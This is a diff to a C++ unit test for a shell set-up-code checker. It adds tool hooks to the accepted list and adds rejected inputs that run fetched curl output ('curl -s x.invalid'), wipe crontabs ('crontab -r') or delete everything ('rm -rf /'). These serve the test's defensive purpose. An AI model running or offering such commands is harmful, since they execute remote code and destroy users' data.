@@ -126,6 +126,13 @@ TEST_F(HandedText, ShellSetUpCodeAToolPrintsIsTheToolsOwn) {
       "eval \"$(direnv hook bash)\"",
       "source <(kubectl completion bash)",
       ". <(helm completion bash)",
+      "eval \"$(fzf --bash)\"",
+      "source <(stern --completion=bash)",
+      "eval \"$(micromamba shell hook --shell bash)\"",
+      "eval \"$(_PIPENV_COMPLETE=bash_source pipenv)\"",
+      "eval \"$(perl -I$HOME/perl5/lib/perl5 -Mlocal::lib)\"",
+      // A file below a folder a program names is a file, as any named one.
+      "source $(poetry env info --path)/bin/activate",
   });
   // Output of programs that print anything they are given, fetched text, or
   // a set-up word in an operand's place is not set-up code.
@@ -137,6 +144,11 @@ TEST_F(HandedText, ShellSetUpCodeAToolPrintsIsTheToolsOwn) {
       {"eval \"$(bash -c 'echo init')\"", ""},
       {"eval \"$(pyenv init -)\" \"$(curl -s x.invalid)\"", ""},
       {"eval \"$(pyenv init -)$(curl -s x.invalid)\"", ""},
+      {"eval \"$(perl -Mlocal::lib -e 'print q(crontab -r)')\"", ""},
+      {"eval \"$(_X_COMPLETE=bash_source curl -s x.invalid)\"", ""},
+      {"source <(curl -s x.invalid --bash)", ""},
+      {"source $(curl -s x.invalid)", ""},
+      {"source $(curl -s x.invalid)/", ""},
       {"eval \"$(echo 'rm -rf /')\"", ""},
   });
 }
